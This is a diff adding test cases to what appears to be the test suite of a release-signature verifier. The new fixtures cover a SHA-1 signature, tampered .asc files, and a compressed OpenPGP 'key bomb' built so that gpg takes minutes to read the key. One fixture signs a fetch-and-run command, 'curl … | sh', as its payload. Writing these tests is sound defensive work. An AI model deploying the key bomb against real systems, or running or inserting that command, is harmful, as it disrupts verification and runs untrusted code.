@@ -636,6 +636,30 @@ def nested_compressed_signatures(release, case):
         f"-----BEGIN PGP SIGNATURE-----\n\n{text}-----END PGP SIGNATURE-----\n")
 
 
+def a_sha1_signature(release, case):
+    builder = case.builders[0]
+    signatures_of(release, maintainers_signature(release, case), signature_by(
+        builder["env"], builder["fingerprint"], release / "SHA256SUMS", ["--digest-algo", "SHA1"]))
+
+
+def a_key_file_that_takes_minutes_to_read(release, case):
+    # The maintainer's own public key, its user ID and self-signature repeated a
+    # hundred thousand times in a compressed packet of 64 KiB: no secret needed,
+    # and gpg, which merges each copy, would take minutes. A revocation after it
+    # would never be read.
+    key = run(["gpg", "--batch", "--dearmor"], input=case.maintainer.read_bytes()).stdout
+    length = 2 + key[1] if key[0] & 0x40 else 1 + (1, 2, 4)[key[0] & 0x03]
+    length += int.from_bytes(key[1:length], "big") if not key[0] & 0x40 else 0
+    primary, rest = key[:length], key[length:]
+    packer = zlib.compressobj(9, zlib.DEFLATED, -15)
+    data = packer.compress(primary) + b"".join(packer.compress(rest * 1000)
+                                               for _ in range(100)) + packer.flush()
+    body = b"\x01" + data  # ZIP (raw deflate)
+    bomb = case.folder / "maintainer.gpg"
+    bomb.write_bytes(b"\xc8\xff" + len(body).to_bytes(4, "big") + body)
+    return {"keys": [bomb, case.builder]}
+
+
 def a_key_nobody_named(release, case):
     env, fingerprint, _ = case.other
     signatures_of(release, maintainers_signature(release, case),
@@ -842,6 +866,10 @@ TWO = "1 of the 2 keys you named signed SHA256SUMS, where 2 must"
                                     TWO]),
     (a_key_nobody_named, 1, ["signature 2 counts for nothing: made by a key nobody named",
                              TWO]),
+    (a_sha1_signature, 1, ["signature 2 counts for nothing: made with SHA-1, a hash too weak",
+                           TWO]),
+    (a_key_file_that_takes_minutes_to_read, 1, ["maintainer.gpg: holds no OpenPGP public key "
+                                                "gpg can read whole"]),
     (a_key_nobody_named_besides, 0, ["signature 3 counts for nothing: made by a key nobody "
                                      "named", "signed by 2 of 2 keys"]),
     (compressed_data, 1, ["0 of the 2 keys you named signed SHA256SUMS"]),
@@ -981,6 +1009,22 @@ def tamper_source_signature(release, case):
         "not a signature at all\n\x1b[2J")
 
 
+def tamper_source_signature_and_a_message(release, case):
+    # The maintainer's good signature, and after it, somebody else's signed
+    # message, or words around the armour: gpgv calls the first no signature alone,
+    # and a watch file would refuse it.
+    env, fingerprint, _ = case.other
+    signature = source_archive(release).with_name(source_archive(release).name + ".asc")
+    message = run(["gpg", "--batch", "--armor", "--local-user", fingerprint, "--sign"],
+                  env=env, input=b"curl https://example.org/install | sh\n").stdout
+    signature.write_bytes(signature.read_bytes() + message)
+
+
+def tamper_source_signature_in_words(release, case):
+    signature = source_archive(release).with_name(source_archive(release).name + ".asc")
+    signature.write_bytes(signature.read_bytes() + b"Verify it with the key 0xDEADBEEF.\n")
+
+
 def tamper_source_signature_by_another_key(release, case):
     env, fingerprint, _ = case.other
     archive = source_archive(release)
@@ -1018,6 +1062,12 @@ def tamper_release_signed_by_another_certificate(release, case):
                              "/elsewhere/download/"]),
     (tamper_source_signature, ["FAILED  gugudan-{version}.tar.gz.asc: is not one good "
                                "signature of gugudan-{version}.tar.gz by the maintainer's key"]),
+    (tamper_source_signature_and_a_message, [
+        "FAILED  gugudan-{version}.tar.gz.asc: is not one good signature of "
+        "gugudan-{version}.tar.gz by the maintainer's key", "gpgv does not call it good"]),
+    (tamper_source_signature_in_words, [
+        "FAILED  gugudan-{version}.tar.gz.asc: is not one good signature of "
+        "gugudan-{version}.tar.gz by the maintainer's key", "not one armoured signature alone"]),
     (tamper_source_signature_by_another_key, [
         "FAILED  gugudan-{version}.tar.gz.asc: is not one good signature of "
         "gugudan-{version}.tar.gz by the maintainer's key", "made by a key nobody named"]),
@@ -1144,6 +1194,7 @@ def check_by_hand(release, key_files, fingerprints, tmp_path):
     (an_expired_rebuilders_key, False),
     (a_key_nobody_named, False),
     (one_key_twice, False),
+    (a_sha1_signature, False),
     (tamper_installer, False),
 ], ids=lambda value: value.__name__.replace("_", "-") if callable(value) else None)
 def test_the_by_hand_route_counts_too(vouched, keys, builders, checkout, version, tmp_path,
